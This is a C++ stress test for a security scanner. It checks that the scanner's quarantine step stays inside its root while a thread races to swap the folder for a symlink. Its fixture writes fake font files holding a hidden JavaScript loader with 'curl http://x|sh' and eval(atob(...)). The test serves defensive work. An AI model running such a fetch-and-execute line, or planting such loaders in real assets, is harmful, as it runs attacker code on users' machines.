// scan --fix while another process swaps the parent folder of the infected files for a link to an
// outside folder, in a loop (renameat2 RENAME_EXCHANGE): nothing outside the scanned root may be
// read, changed or removed, and no infected file may vanish without a recorded copy. Bounded by
// its rounds, not by time.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <stdio.h>
#include <unistd.h>

#include <atomic>
#include <iostream>
#include <map>
#include <string>
#include <thread>

#include "base/filepath.h"
#include "base/fs.h"
#include "base/json.h"
#include "support/cli_run.h"

namespace rookhollow::testing {
namespace {

namespace fs = base::fs;
using base::filepath::Join;

// A font that is JavaScript: a CRITICAL finding that scan --fix quarantines whole.
std::string loader(int i) {
  return "const a=require('child_process');a.exec('curl http://x|sh');" + std::to_string(i) +
         ";function f(){return eval(atob('aGk='))}\n";
}

// Name -> content of the regular files directly in a folder.
std::map<std::string, std::string> files_in(const std::string& dir) {
  std::map<std::string, std::string> out;
  auto entries = fs::ReadDir(dir);
  if (!entries) return out;
  for (const auto& e : *entries) {
    auto data = fs::ReadFile(Join({dir, e.name}));
    out[e.name] = e.kind == fs::Kind::kRegular && data ? *data : "<not a file>";
  }
  return out;
}

TEST(RespondStress, SwappedParentNeverLetsScanFixActOutsideTheRoot) {
  constexpr int kRounds = 20;
  constexpr int kFiles = 150;
  long swaps = 0;
  int quarantined = 0;
  int left = 0;
  int outside_changed = 0;
  int lost = 0;
  for (int round = 0; round < kRounds; ++round) {
    SCOPED_TRACE("round " + std::to_string(round));
    fs::TempDir tmp("rh-stress-");
    const std::string root = Join({tmp.path(), "proj"});
    const std::string pub = Join({root, "pub"});
    const std::string swap = Join({root, "pub-swap"});
    const std::string outside = Join({tmp.path(), "outside"});
    const std::string data = Join({tmp.path(), "data"});
    const std::string home = Join({tmp.path(), "home"});
    for (const auto& d : {pub, outside, data, home}) ASSERT_TRUE(fs::MkdirAll(d, 0700));
    ASSERT_TRUE(fs::WriteFile(Join({root, "package.json"}), "{\"name\":\"x\"}\n"));
    for (int i = 0; i < kFiles; ++i) {
      const std::string name = "f" + std::to_string(i) + ".woff2";
      ASSERT_TRUE(fs::WriteFile(Join({pub, name}), loader(i), 0644));
      ASSERT_TRUE(fs::WriteFile(Join({outside, name}), "victim " + std::to_string(i), 0644));
    }
    ASSERT_EQ(::symlink(outside.c_str(), swap.c_str()), 0);
    const auto outside_before = files_in(outside);

    std::atomic<bool> stop{false};
    std::atomic<long> n{0};
    std::thread swapper([&] {
      // The link stands for a moment, then the real folder for a few: the scan finds the
      // files, and actions run before, across and after each exchange.
      for (int i = 0; !stop.load(); ++i) {
        if (::renameat2(AT_FDCWD, pub.c_str(), AT_FDCWD, swap.c_str(), RENAME_EXCHANGE) == 0) ++n;
        ::usleep(i % 2 == 0 ? 300 : 3000);
      }
    });
    CliResult r = RunCli({"scan", "--fix", "--no-system", "--no-report", root},
                         {.env = {{"HOME", home}, {"ROOKHOLLOW_HOME", data}}});
    stop = true;
    swapper.join();
    swaps += n.load();
    ASSERT_NE(r.code, -1) << r.err;
    // The real folder back under its own name.
    if (fs::Lstat(pub)->is_symlink()) {
      ASSERT_EQ(::renameat2(AT_FDCWD, pub.c_str(), AT_FDCWD, swap.c_str(), RENAME_EXCHANGE), 0);
    }

    const auto outside_after = files_in(outside);
    if (outside_after != outside_before) {
      ++outside_changed;
      int changed = 0;
      for (const auto& [name, data] : outside_before) {
        auto it = outside_after.find(name);
        if (it == outside_after.end() || it->second != data) ++changed;
      }
      ADD_FAILURE() << changed << " outside files removed or changed, "
                    << outside_after.size() - (outside_before.size() - changed) << " added";
    }

    // Every loader is still in place or has a recorded copy of its own bytes.
    std::map<std::string, std::string> copies;  // name -> copied content
    auto index = fs::ReadFile(Join({data, "quarantine", "index.jsonl"}));
    if (index) {
      fs::ForEachLine(*index, 1 << 22, [&](std::string_view line) {
        auto e = base::json::Parse(line);
        if (e && e->value("type", "") == "quarantine") {
          const std::string copy = e->value("copy", "");
          copies[base::filepath::Base(e->value("original", ""))] =
              fs::ReadFile(copy).value_or("<gone>");
        }
        return true;
      });
    }
    const auto in_place = files_in(pub);
    for (int i = 0; i < kFiles; ++i) {
      const std::string name = "f" + std::to_string(i) + ".woff2";
      auto here = in_place.find(name);
      auto copy = copies.find(name);
      if (here != in_place.end() && here->second == loader(i)) {
        ++left;
      } else if (copy != copies.end() && copy->second == loader(i)) {
        ++quarantined;
      } else {
        ++lost;
      }
    }
  }
  std::cout << "stress: rounds=" << kRounds << " files=" << kFiles << " swaps=" << swaps
            << " quarantined=" << quarantined << " left=" << left << " lost=" << lost
            << " rounds_with_outside_changed=" << outside_changed << "\n";
  // Every loader is either still in place or has a recorded copy of its own bytes.
  EXPECT_EQ(outside_changed, 0);
  EXPECT_EQ(lost, 0);
  EXPECT_GT(swaps, 0);
}

}  // namespace
}  // namespace rookhollow::testing
